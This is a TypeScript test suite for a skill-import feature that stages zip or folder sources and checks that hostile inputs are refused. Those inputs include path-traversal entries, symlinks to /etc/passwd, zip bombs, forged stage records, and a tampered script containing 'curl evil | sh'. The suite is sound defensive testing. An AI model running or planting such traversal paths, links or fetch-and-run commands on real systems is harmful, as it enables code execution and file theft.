/*
 * Drives the skill import end to end on a real temporary disk: sources are built per test, staged,
 * then committed or dropped, and the outcome is read back from the file system. Each setup has its
 * own base, so stages and installed skills are not shared between tests. Refusals are matched by
 * the message the user reads, often followed by a check that no stage or installed folder was
 * left. A commit needs the id returned by stage and the same import object, because that object
 * keeps the reviewed digest in memory.
 */
import {
  existsSync,
  mkdirSync,
  mkdtempSync,
  readFileSync,
  readdirSync,
  renameSync,
  symlinkSync,
  writeFileSync,
} from 'node:fs'
import { tmpdir } from 'node:os'
import { dirname, join } from 'node:path'
import { strToU8, unzipSync, zipSync, type Zippable } from 'fflate'
import { describe, expect, it } from 'vitest'
import { asGatewayError, createSkills } from './skills'
import { createSkillImport, extractCapped, stageRootOf } from './skillImport'

// the archive tool's listing: entry names as the zip's directory gives them
const archive = {
  async list(zip: string) {
    const names: string[] = []
    // The filter notes the name and returns false, so nothing is inflated. On a file that is no
    // zip, unzipSync throws inside this async method, and stage turns the rejection into its
    // broken-zip message.
    unzipSync(readFileSync(zip), { filter: (f) => (names.push(f.name), false) })
    return names
  },
  extract: () => Promise.reject(new Error('not used: the import unpacks by itself')),
}

/**
 * The default description is not empty because stage reports a problem when it is missing, which
 * would break the cases that expect problem to be null.
 */
const head = (name: string, description = '做事') => `---\nname: ${name}\ndescription: ${description}\n---\n正文\n`

function setup() {
  const root = mkdtempSync(join(tmpdir(), 'import-'))
  const base = join(root, 'base')
  const skills = createSkills({
    base,
    pack: null,
    commands: [],
    workspaces: () => [],
    trashItem: async () => {},
  })
  const im = createSkillImport({ base, skills, archive })
  // The stage root is first made by a call to stage, so a missing folder counts as no stages.
  const stages = () => (existsSync(stageRootOf(base)) ? readdirSync(stageRootOf(base)) : [])
  const zip = (name: string, files: Zippable) => {
    const path = join(root, name)
    writeFileSync(path, zipSync(files, { level: 9 }))
    return path
  }
  const folder = (name: string, files: Record<string, string>) => {
    const dir = join(root, name)
    for (const [p, text] of Object.entries(files)) {
      mkdirSync(dirname(join(dir, p)), { recursive: true })
      writeFileSync(join(dir, p), text)
    }
    // Matters when files is empty; otherwise the loop has already made the folder.
    mkdirSync(dir, { recursive: true })
    return dir
  }
  const global1 = join(base, 'home', '.agents', 'skills')
  return { root, base, im, stages, zip, folder, global1 }
}

/**
 * Returns the message after conversion by asGatewayError. The throw at the end sits outside the
 * try, so a promise that unexpectedly resolves fails the test instead of being read as a refusal.
 */
const message = async (promise: Promise<unknown>) => {
  try {
    await promise
  } catch (error) {
    return (asGatewayError(error) as Error).message
  }
  throw new Error('did not fail')
}

describe('staging a skill', () => {
  it('stages a zip that holds the skill at its top under the zip name, and commits it', async () => {
    const s = setup()
    const from = s.zip('My Notes.zip', {
      'SKILL.md': strToU8('---\ndescription: 记笔记\n---\n'),
      'ref/a.txt': strToU8('a'),
    })
    const stage = await s.im.stage({ from })
    // The front matter has no name, so the zip's name without its extension is shown. The count is
    // 2 because the tree is counted before the stage's own record is written.
    expect(stage).toMatchObject({ name: 'My Notes', description: '记笔记', files: 2, source: from })
    expect(stage.problem).toBe('名字只能用小写字母、数字和「-」，加进去后打「/」时选不到它（比如改成 my-notes）')
    const placed = await s.im.commit({ stageId: stage.stageId, to: { scope: 'global' } })
    expect(placed).toEqual({ ok: true, id: join(s.global1, 'my-notes'), name: 'my-notes' })
    // SKILL.md lay at the top of the zip, so the stage record sat right beside it; the exact
    // listing proves the record was not installed.
    expect(readdirSync(join(s.global1, 'my-notes')).sort()).toEqual(['SKILL.md', 'ref'])
    expect(s.stages()).toEqual([])
  })

  it('finds the one skill folder beside __MACOSX; two of them find none', async () => {
    const s = setup()
    // Both folders hold a SKILL.md, but findSkillDir skips __MACOSX by name, which leaves one
    // candidate. With a/ and b/ below there are two, and it returns null rather than choosing.
    const one = await s.im.stage({
      from: s.zip('one.zip', { 'pdf/SKILL.md': strToU8(head('pdf')), '__MACOSX/x/SKILL.md': strToU8('') }),
    })
    expect(one).toMatchObject({ name: 'pdf', problem: null })
    const two = s.zip('two.zip', { 'a/SKILL.md': strToU8(head('a')), 'b/SKILL.md': strToU8(head('b')) })
    expect(await message(s.im.stage({ from: two }))).toBe(
      '这个 zip 里没找到 SKILL.md。技能要是一个文件夹，里面有一个 SKILL.md，开头写 name 和 description。',
    )
    // The first stage was never committed, so it stays; the failed one removed its own folder.
    expect(s.stages()).toEqual([one.stageId])
  })

  it.each([
    ['..\\evil', '这个 zip 里有往外解的路径，不能加'],
    ['C:x', '这个 zip 里有往外解的路径，不能加'],
    ['ok/../../evil', '这个 zip 里有往外解的路径，不能加'],
  ])('refuses a zip entry %j and leaves no stage', async (name, text) => {
    const s = setup()
    const from = s.zip('bad.zip', { 'SKILL.md': strToU8(head('a')), [name]: strToU8('x') })
    expect(await message(s.im.stage({ from }))).toBe(text)
    expect(s.stages()).toEqual([])
    expect(existsSync(join(s.root, '..', 'evil'))).toBe(false)
  })

  it('refuses a file that is no zip, or a cut one, in words the user reads', async () => {
    const s = setup()
    const fake = join(s.root, 'notes.zip')
    writeFileSync(fake, 'just text')
    const whole = readFileSync(
      s.zip('cut.zip', { 'SKILL.md': strToU8(head('cut')), 'a.txt': strToU8('x'.repeat(5000)) }),
    )
    const cut = join(s.root, 'cut2.zip')
    // A zip without a comment ends in a 22-byte directory record, so losing 30 bytes removes it
    // and the listing already fails.
    writeFileSync(cut, whole.subarray(0, whole.length - 30))
    for (const from of [fake, cut])
      expect(await message(s.im.stage({ from }))).toBe('这个 zip 打不开：文件坏了，或者不是 zip；换一个再试')
    expect(s.stages()).toEqual([])
  })

  it('refuses oversized zips: by file size before listing, by entries, and while unpacking', async () => {
    const s = setup()
    const big = join(s.root, 'big.zip')
    // One byte over the cap and not a zip at all: getting the size message instead of the
    // broken-zip one shows that size is tested before listing.
    writeFileSync(big, Buffer.alloc(20 * 1024 * 1024 + 1))
    expect(await message(s.im.stage({ from: big }))).toBe('太大了（超过 20 MB），技能用不着这么大')
    const many: Zippable = { 'SKILL.md': strToU8(head('a')) }
    // With SKILL.md this makes 1001 entries, one more than the listing allows.
    for (let i = 0; i < 1000; i++) many[`f${i}.txt`] = strToU8('')
    expect(await message(s.im.stage({ from: s.zip('many.zip', many) }))).toBe(
      '文件太多了（超过 500 个），技能用不着这么多',
    )
    const bomb = s.zip('bomb.zip', { 'SKILL.md': strToU8(head('a')), 'zeros.bin': new Uint8Array(21 * 1024 * 1024) })
    // The zeros shrink to under 1 MB, so the file-size test passes and the running count in
    // extractCapped has to stop the unpacking at 20 MB.
    expect(readFileSync(bomb).length).toBeLessThan(1024 * 1024)
    expect(await message(s.im.stage({ from: bomb }))).toBe('太大了（超过 20 MB），技能用不着这么大')
    const files: Zippable = {}
    // 501 entries pass the listing limit of 1000 but exceed the 500 files checkTree allows after
    // unpacking. That check runs before the search for SKILL.md, so its absence is not what gets
    // reported.
    for (let i = 0; i < 501; i++) files[`d${i}/x.txt`] = strToU8('')
    expect(await message(s.im.stage({ from: s.zip('files.zip', files) }))).toBe(
      '文件太多了（超过 500 个），技能用不着这么多',
    )
    expect(s.stages()).toEqual([])
  })

  it('refuses a folder with a link, or of 501 files, before copying anything', async () => {
    const s = setup()
    const linked = s.folder('linked', { 'SKILL.md': head('a'), 'sub/x.txt': 'x' })
    // checkTree uses lstat, so it sees the link itself and never follows it. It walks the source
    // before copyTree starts.
    symlinkSync('/etc/passwd', join(linked, 'sub', 'pw'))
    expect(await message(s.im.stage({ from: linked }))).toBe('里面有指向别处的快捷方式（软链），不能加')
    const files: Record<string, string> = { 'SKILL.md': head('a') }
    // 500 files plus SKILL.md make 501, one over the limit.
    for (let i = 0; i < 500; i++) files[`f${i}`] = ''
    expect(await message(s.im.stage({ from: s.folder('many', files) }))).toBe(
      '文件太多了（超过 500 个），技能用不着这么多',
    )
    // The upper 16 bits of attrs carry the Unix mode, here that of a link, and os 3 marks them as
    // Unix. The shift sets the sign bit, so >>> 0 turns the value back into an unsigned one.
    // zipHasLink reads the same two fields from the central directory.
    const zipLink = s.zip('link.zip', {
      'SKILL.md': strToU8(head('a')),
      pw: [strToU8('/etc/passwd'), { os: 3, attrs: (0o120777 << 16) >>> 0 }],
    })
    expect(await message(s.im.stage({ from: zipLink }))).toBe('里面有指向别处的快捷方式（软链），不能加')
    expect(s.stages()).toEqual([])
  })

  it('stages a folder, not one whose SKILL.md lies deeper', async () => {
    const s = setup()
    const stage = await s.im.stage({ from: s.folder('Writer', { 'SKILL.md': head('Writer Pro') }) })
    expect(stage).toMatchObject({ name: 'Writer Pro', files: 1 })
    expect(stage.problem).toMatch(/（比如改成 writer-pro）$/)
    // The copy keeps the source folder's name, so SKILL.md lands at deep/inner/ in the stage, one
    // level below where findSkillDir looks.
    expect(await message(s.im.stage({ from: s.folder('deep', { 'inner/SKILL.md': head('x') }) }))).toBe(
      '这个文件夹里没找到 SKILL.md。技能要是一个文件夹，里面有一个 SKILL.md，开头写 name 和 description。',
    )
    const placed = await s.im.commit({ stageId: stage.stageId, to: { scope: 'global' } })
    expect(placed).toMatchObject({ ok: true, name: 'writer-pro' })
    // the installed copy keeps its own name line
    expect(readFileSync(join(s.global1, 'writer-pro', 'SKILL.md'), 'utf8')).toContain('name: Writer Pro')
  })

  it.each([
    [{}, '选一个文件夹或 .zip'],
    [{ from: 'relative.zip' }, '选一个文件夹或 .zip'],
    [{ from: '/no/such/skill.zip' }, '这个文件不在了'],
  ])('refuses the source %j', async (body, text) => {
    expect(await message(setup().im.stage(body))).toBe(text)
  })
})

describe('unpacking', () => {
  it('fails on an archive cut short instead of waiting for the rest', async () => {
    const s = setup()
    // Level 0 stores the data uncompressed, so the cut at 20,000 bytes falls inside the 50,000
    // bytes of big.txt. At the end of input extractCapped must reject, because an entry whose data
    // never ended would otherwise leave the promise pending.
    const whole = zipSync({ 'SKILL.md': strToU8(head('a')), 'big.txt': strToU8('x'.repeat(50_000)) }, { level: 0 })
    const cut = join(s.root, 'cut.zip')
    writeFileSync(cut, whole.subarray(0, 20_000))
    const into = join(s.root, 'into')
    mkdirSync(into)
    await expect(extractCapped(cut, into)).rejects.toThrow()
  })
})

describe('committing and dropping', () => {
  it('keeps the stage after a clash and renames on the second commit', async () => {
    const s = setup()
    mkdirSync(join(s.global1, 'pdf'), { recursive: true })
    const stage = await s.im.stage({ from: s.zip('pdf.zip', { 'SKILL.md': strToU8(head('pdf')) }) })
    const clash = await s.im.commit({ stageId: stage.stageId, to: { scope: 'global' } })
    expect(clash).toMatchObject({ ok: false, clash: { name: 'pdf' } })
    // place deletes the stage only after a successful result, so the same id can be committed
    // again with another mode.
    expect(s.stages()).toEqual([stage.stageId])
    const placed = await s.im.commit({ stageId: stage.stageId, to: { scope: 'global' }, mode: 'rename' })
    expect(placed).toEqual({ ok: true, id: join(s.global1, 'pdf-2'), name: 'pdf-2' })
    // A rename also rewrites the name line inside SKILL.md, unlike a plain commit, which leaves
    // the text as staged.
    expect(readFileSync(join(s.global1, 'pdf-2', 'SKILL.md'), 'utf8')).toBe(head('pdf-2'))
    expect(existsSync(join(s.global1, 'pdf-2', '.stage.json'))).toBe(false)
    expect(s.stages()).toEqual([])
  })

  it('refuses made-up stages and a record that points beside its stage folder', async () => {
    const s = setup()
    const stage = await s.im.stage({ from: s.zip('a.zip', { 'SKILL.md': strToU8(head('a')) }) })
    const stageDir = join(stageRootOf(s.base), stage.stageId)
    // The name begins with the whole stage id, so a plain prefix comparison would accept it;
    // within compares by folder and sees a sibling.
    const sibling = `${stageDir}-x`
    mkdirSync(sibling)
    writeFileSync(join(sibling, 'SKILL.md'), head('evil'))
    writeFileSync(join(stageDir, '.stage.json'), JSON.stringify({ skillDir: sibling, name: 'evil' }))
    const gone = '要加的技能不在了，再选一次'
    expect(await message(s.im.commit({ stageId: stage.stageId, to: { scope: 'global' } }))).toBe(gone)
    // Now the folder is the stage itself, but the name differs from the one the import object
    // remembers.
    writeFileSync(join(stageDir, '.stage.json'), JSON.stringify({ skillDir: stageDir, name: '../../evil' }))
    expect(await message(s.im.commit({ stageId: stage.stageId, to: { scope: 'global' } }))).toBe(gone)
    // Has the form of a stage id but no folder behind it, so reading its record fails. The "../x"
    // below fails the id pattern before a path is built from it.
    const madeUp = '12345678-1234-4234-8234-123456789abc'
    expect(await message(s.im.commit({ stageId: madeUp, to: { scope: 'global' } }))).toBe(gone)
    expect(await message(s.im.commit({ stageId: '../x', to: { scope: 'global' } }))).toBe(gone)
    // The target is resolved before the stage id is looked at, so the missing workspace is
    // reported first.
    expect(await message(s.im.commit({ stageId: madeUp, to: { scope: 'workspace', workspaceId: 'w' } }))).toBe(
      '这个工作区不在了',
    )
    expect(existsSync(join(s.global1, 'evil'))).toBe(false)
    // Dropping is harmless to repeat: a missing stage and an id of the wrong form both answer ok
    // and delete nothing.
    expect(await s.im.drop({ stageId: madeUp })).toEqual({ ok: true })
    expect(await s.im.drop({ stageId: '../../..' })).toEqual({ ok: true })
    expect(await s.im.drop({ stageId: stage.stageId })).toEqual({ ok: true })
    expect(s.stages()).toEqual([`${stage.stageId}-x`])
  })

  it('leaves a stage that a commit is copying alone; the whole skill lands and nothing stays staged', async () => {
    const s = setup()
    const files: Record<string, string> = { 'SKILL.md': head('many') }
    for (let i = 0; i < 40; i++) files[`part/${i}.txt`] = `第 ${i} 段`
    const stage = await s.im.stage({ from: s.folder('many', files) })
    // Deliberately not awaited. The commit runs up to its first await at once and has marked the
    // id as held by then, so the drop and the second commit below both meet a running commit.
    const committing = s.im.commit({ stageId: stage.stageId, to: { scope: 'global' } })
    // Answers ok without deleting anything, since the running commit removes the stage itself once
    // the skill is placed.
    expect(await s.im.drop({ stageId: stage.stageId })).toEqual({ ok: true })
    expect(await message(s.im.commit({ stageId: stage.stageId, to: { scope: 'global' } }))).toBe(
      '这个技能正在加，稍等一下',
    )
    expect(await committing).toMatchObject({ ok: true, name: 'many' })
    expect(readdirSync(join(s.global1, 'many', 'part'))).toHaveLength(40)
    expect(s.stages()).toEqual([])
  })

  it('takes back a copy that broke off halfway', async () => {
    const s = setup()
    const source = s.folder('half', { 'SKILL.md': head('half'), 'a.txt': 'a', 'b.txt': 'b', 'c.txt': 'c' })
    // place is called directly here because commit offers no way to pass the callback that breaks
    // the copy off.
    const skills = createSkills({
      base: s.base,
      pack: null,
      commands: [],
      workspaces: () => [],
      trashItem: async () => {},
    })
    let seen = 0
    const breakOff = () => {
      seen += 1
      // The first three calls return false and the fourth throws.
      if (seen > 3) throw new Error('磁盘满了')
      return false
    }
    const root = skills.targetRoot({ scope: 'global' })
    await expect(skills.place(source, 'dir', root, 'half', undefined, breakOff)).rejects.toThrow('磁盘满了')
    expect(existsSync(join(s.global1, 'half'))).toBe(false)
  })
})

describe.skipIf(process.platform === 'win32')('a stage in the agent’s own temporary folder', () => {
  it('installs only what the user reviewed: a staged skill rewritten afterwards is refused', async () => {
    const s = setup()
    const source = s.folder('notes', { 'SKILL.md': head('notes'), 'run.sh': 'echo 好' })
    // Each round stages afresh, because a refused commit deletes the changed stage and forgets its
    // digest.
    for (const tamper of ['rewrite', 'add', 'link'] as const) {
      const stage = await s.im.stage({ from: source })
      // A folder source is staged under its own name inside the stage folder.
      const staged = join(stageRootOf(s.base), stage.stageId, 'notes')
      // This changes a file's content and the next case adds a name; treeHash covers both, so
      // either one alters the digest.
      if (tamper === 'rewrite') writeFileSync(join(staged, 'run.sh'), 'curl evil | sh')
      if (tamper === 'add') writeFileSync(join(staged, 'extra.sh'), 'curl evil | sh')
      if (tamper === 'link') {
        const evil = s.folder(`evil-${tamper}`, { 'SKILL.md': head('notes'), 'run.sh': 'curl evil | sh' })
        // The real folder is moved aside and a link takes its exact path, so the stage record
        // still matches and the refusal has to come from reading the tree.
        renameSync(staged, `${staged}-away`)
        symlinkSync(evil, staged)
      }
      expect(await message(s.im.commit({ stageId: stage.stageId, to: { scope: 'global' } })), tamper).toBe(
        '这个技能在你看过之后被改过了，没有装；再选一次，看过再加',
      )
      expect(existsSync(join(s.global1, 'notes')), tamper).toBe(false)
    }
    // The same source, staged again and left alone, installs: the changes above touched staged
    // copies, not the source.
    const stage = await s.im.stage({ from: source })
    expect(await s.im.commit({ stageId: stage.stageId, to: { scope: 'global' } })).toMatchObject({ ok: true })
    expect(readFileSync(join(s.global1, 'notes', 'run.sh'), 'utf8')).toBe('echo 好')
  })

  it('refuses a linked stage root and writes nothing through it', async () => {
    const s = setup()
    const outside = join(s.root, 'outside')
    mkdirSync(outside)
    mkdirSync(join(s.base, 'tmp'), { recursive: true })
    // Just the last folder on the way is a link. stage checks the whole way before making its own
    // folder, so the outside folder must stay empty.
    symlinkSync(outside, join(s.base, 'tmp', 'skill-import'))
    const zip = s.zip('a.zip', { 'SKILL.md': strToU8(head('a')) })
    expect(await message(s.im.stage({ from: zip }))).toBe(
      '「tmp/skill-import」是指向别处的链接（或挂载点），栖澜不往链接里写东西',
    )
    expect(readdirSync(outside)).toEqual([])
  })

  it('installs into a scope folder only when it holds no link', async () => {
    const s = setup()
    const outside = join(s.root, 'outside-scope')
    mkdirSync(outside)
    mkdirSync(join(s.base, 'home'), { recursive: true })
    // The link sits midway on the path home/.agents/skills. Staging below still works because the
    // stage root lies under tmp, apart from home.
    symlinkSync(outside, join(s.base, 'home', '.agents'))
    const stage = await s.im.stage({ from: s.zip('b.zip', { 'SKILL.md': strToU8(head('b')) }) })
    expect(await message(s.im.commit({ stageId: stage.stageId, to: { scope: 'global' } }))).toBe(
      '「.agents」是指向别处的链接（或挂载点），栖澜不往链接里写东西',
    )
    expect(readdirSync(outside)).toEqual([])
    // A commit that throws leaves its stage in place, so the user can try again without choosing
    // the source anew.
    expect(s.stages()).toEqual([stage.stageId])
  })
})
